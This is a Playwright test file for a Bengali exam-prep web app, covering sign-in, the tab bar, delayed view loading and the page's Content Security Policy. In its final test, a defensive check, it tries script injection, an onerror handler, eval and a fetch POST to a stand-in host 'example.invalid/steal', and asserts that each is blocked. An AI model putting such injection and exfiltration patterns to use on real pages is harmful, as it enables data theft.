import { expect, test } from './fixtures';

test('with nothing stored the sign-in route shows', async ({ app }) => {
  await app.open();
  await expect(app.page.getByTestId('sign-in-view')).toBeVisible();
  await expect(app.page.getByTestId('phone-step')).toBeVisible();
  await expect(app.page.getByText('হোম')).toHaveCount(0);
  await app.shot('first-screen');
});

test('with a stored login the tab bar shows, "হোম" selected, and the stored number reaches the tabs', async ({ app }) => {
  await app.open('01722222222');
  const homeLabel = app.page.getByText('হোম', { exact: true });
  await expect(homeLabel).toBeVisible();
  // Selection is visible only as colour here, so the home label is compared with an unselected
  // one.
  await expect(homeLabel).toHaveCSS('color', 'rgb(25, 136, 255)');
  await expect(app.page.getByText('জব সার্কুলার', { exact: true })).toHaveCSS('color', 'rgb(255, 255, 255)');
  await app.page.getByText('প্রোফাইল', { exact: true }).click();
  await expect(app.page.getByTestId('student-mobile')).toHaveText('01722222222');
  expect((await app.requests('app-user-basic-info')).map((r) => r.body.userMobile)).toContain('01722222222');
  await app.shot('tab-bar');
  // Parameters never reach the address bar.
  expect(new URL(app.page.url()).search).toBe('');
});

test('the sign-in view draws from the start script alone; a sign-in made while the other views are still on their way ends on the tab bar when they come', async ({ app }) => {
  const { page } = app;
  // Hold the later views' chunk until the candidate has signed in.
  let release: () => void = () => undefined;
  const held = new Promise<void>((r) => (release = r));
  let asked = false;
  await page.route(/\/laterViews-[0-9a-f]+\.js$/, async (route) => {
    asked = true;
    await held;
    await route.continue();
  });
  await app.open();
  await expect(page.getByTestId('sign-in-view')).toBeVisible();
  await page.getByTestId('phone-input').fill('01711111111');
  await page.getByTestId('send-otp-button').click();
  await expect(page.getByTestId('password-step')).toBeVisible();
  await page.getByTestId('password-input').fill('123456');
  await page.getByTestId('login-button').click();
  await expect.poll(async () => (await app.requests('app-login-with-password')).length).toBe(1);
  await expect.poll(() => page.evaluate(() => window.localStorage.getItem('my-key'))).toBe('01711111111');
  // The move asks for the stack and waits for it: the sign-in view stays meanwhile.
  await expect.poll(() => asked).toBe(true);
  await expect(page.getByTestId('password-step')).toBeVisible();
  await expect(page.getByRole('tab')).toHaveCount(0);
  release();
  await expect(page.getByRole('tab').filter({ hasText: 'হোম' })).toBeVisible();
  await expect(page.getByTestId('sign-in-view')).toBeHidden();
  await expect(page.getByTestId('header-bar')).toBeVisible();
  await app.shot('signed-in-after-late-chunk');
});

test('the page locks itself down: no injected script runs, no request leaves for another host, and formulas still typeset', async ({ app }) => {
  const { page } = app;
  const violations: string[] = [];
  await page.exposeFunction('reportViolation', (v: string) => violations.push(v));
  await page.addInitScript(() =>
    document.addEventListener('securitypolicyviolation', (e) =>
      (window as unknown as { reportViolation(v: string): void }).reportViolation(`${e.effectiveDirective} ${e.blockedURI}`),
    ),
  );
  await app.open('01711111111');
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(policy).toMatch(/script-src 'self' 'sha256-/);
  expect(policy).not.toMatch(/unsafe-eval|script-src[^;]*unsafe-inline/);
  expect(policy).toMatch(/object-src 'none'/);
  expect(policy).toMatch(/base-uri 'none'/);

  // What markup that slipped past the sanitiser could try.
  const tried = await page.evaluate(async () => {
    const w = window as unknown as { injected?: number };
    const s = document.createElement('script');
    s.textContent = 'window.injected = 1';
    document.body.appendChild(s);
    const img = document.createElement('img');
    img.setAttribute('onerror', 'window.injected = 2');
    img.src = 'data:,x';
    document.body.appendChild(img);
    await new Promise((r) => setTimeout(r, 100));
    let evaluated = true;
    try {
      // eslint-disable-next-line no-eval
      (0, eval)('1');
    } catch {
      evaluated = false;
    }
    const sent = await fetch('https://example.invalid/steal', { method: 'POST', body: 'x' }).then(
      () => true,
      () => false,
    );
    return { injected: w.injected ?? 0, evaluated, sent };
  });
  expect(tried).toEqual({ injected: 0, evaluated: false, sent: false });
  await expect.poll(() => violations.filter((v) => v.startsWith('connect-src https://example.invalid')).length).toBeGreaterThan(0);

  // The typesetter's own inline scripts are let through by their hashes.
  violations.length = 0;
  await page.getByTestId('exam-group-1').click();
  await page.getByText('বিসিএস লিখিত প্রস্তুতি', { exact: true }).click();
  await expect(page.locator('[data-testid="formula-view"] mjx-container').first()).toBeVisible();
  expect(violations).toEqual([]);
});
